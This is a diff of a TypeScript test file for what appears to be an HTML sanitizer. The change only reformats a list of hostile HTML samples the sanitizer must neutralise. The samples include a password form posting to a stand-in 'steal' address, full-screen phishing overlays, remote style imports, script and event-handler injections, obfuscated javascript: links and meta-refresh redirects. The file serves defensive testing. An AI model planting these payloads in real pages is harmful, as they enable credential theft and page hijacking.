@@ -62,7 +62,9 @@ async function show(dirty: string): Promise<Shown> {
       placed: all.map((e) => getComputedStyle(e).position).filter((p) => p !== 'static' && p !== 'relative'),
       styleSheets: out.querySelectorAll('style, link').length,
       frames: out.querySelectorAll('iframe, frame, object, embed, video, audio').length,
-      handlers: all.flatMap((e) => [...e.attributes].map((a) => a.name)).filter((n) => n.startsWith('on') || n === 'formaction' || n === 'action'),
+      handlers: all
+        .flatMap((e) => [...e.attributes].map((a) => a.name))
+        .filter((n) => n.startsWith('on') || n === 'formaction' || n === 'action'),
       remoteStyles: all.filter((e) => /url\(/i.test(e.getAttribute('style') ?? '')).length,
       appHooks: all.filter((e) => e.hasAttribute('class') || e.hasAttribute('id')).length,
       coversCentre: !!centre && centre !== out && out.contains(centre) && getComputedStyle(centre).position !== 'static',
@@ -72,21 +74,45 @@ async function show(dirty: string): Promise<Shown> {
 }
 
 const HOSTILE: [string, string][] = [
-  ['a password form sent elsewhere', '<form action="http://elsewhere.test/steal" method="post"><p>Accedi</p><input type="password" name="pw"><button>OK</button></form>'],
-  ['controls outside a form', '<input name="card" form="f"><select><option>1</option></select><textarea>t</textarea><button formaction="http://elsewhere.test/">Go</button>'],
-  ['a fixed overlay over the whole screen', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">Sessione scaduta</div>'],
+  [
+    'a password form sent elsewhere',
+    '<form action="http://elsewhere.test/steal" method="post"><p>Accedi</p><input type="password" name="pw"><button>OK</button></form>',
+  ],
+  [
+    'controls outside a form',
+    '<input name="card" form="f"><select><option>1</option></select><textarea>t</textarea><button formaction="http://elsewhere.test/">Go</button>',
+  ],
+  [
+    'a fixed overlay over the whole screen',
+    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">Sessione scaduta</div>',
+  ],
   ['an absolute overlay', '<p style="position: absolute; inset: 0; background: red">x</p>'],
   ['a sticky box and a transform', '<div style="position:sticky;top:0;transform:scale(50)">x</div>'],
-  ['an overlay written with odd case and escapes', '<div style="POSITION : FIXED ; inset:0">x</div><div style="posi\\tion:fixed;inset:0">y</div>'],
+  [
+    'an overlay written with odd case and escapes',
+    '<div style="POSITION : FIXED ; inset:0">x</div><div style="posi\\tion:fixed;inset:0">y</div>',
+  ],
   ['a remote picture through a style', '<p style="background-image:url(http://elsewhere.test/track.png); color: red">x</p>'],
   ['a style sheet with a remote import', '<style>@import url(http://elsewhere.test/evil.css); body { display: none }</style><p>x</p>'],
   ['a linked style sheet', '<link rel="stylesheet" href="http://elsewhere.test/evil.css"><p>x</p>'],
   ['the app’s own page class', '<div class="ion-page" id="app">x</div>'],
-  ['a frame and an object', '<iframe src="http://elsewhere.test/"></iframe><object data="http://elsewhere.test/x.swf"></object><embed src="http://elsewhere.test/x">'],
-  ['media that plays by itself', '<video autoplay src="http://elsewhere.test/v.mp4"></video><audio autoplay src="http://elsewhere.test/a.mp3"></audio>'],
-  ['a script and handlers', '<script>window.__ran = true</script><img src="x" onerror="window.__ran = true"><p onclick="window.__ran = true">x</p>'],
+  [
+    'a frame and an object',
+    '<iframe src="http://elsewhere.test/"></iframe><object data="http://elsewhere.test/x.swf"></object><embed src="http://elsewhere.test/x">',
+  ],
+  [
+    'media that plays by itself',
+    '<video autoplay src="http://elsewhere.test/v.mp4"></video><audio autoplay src="http://elsewhere.test/a.mp3"></audio>',
+  ],
+  [
+    'a script and handlers',
+    '<script>window.__ran = true</script><img src="x" onerror="window.__ran = true"><p onclick="window.__ran = true">x</p>',
+  ],
   ['a script address', '<a href="javascript:window.__ran=true">x</a><a href=" jav&#x09;ascript:window.__ran=true">y</a>'],
-  ['an SVG with a script', '<svg><script>window.__ran = true</script><foreignObject><form action="http://elsewhere.test/"><input></form></foreignObject></svg>'],
+  [
+    'an SVG with a script',
+    '<svg><script>window.__ran = true</script><foreignObject><form action="http://elsewhere.test/"><input></form></foreignObject></svg>',
+  ],
   ['a base address for the page', '<base href="http://elsewhere.test/"><meta http-equiv="refresh" content="0;url=http://elsewhere.test/">'],
 ];
 
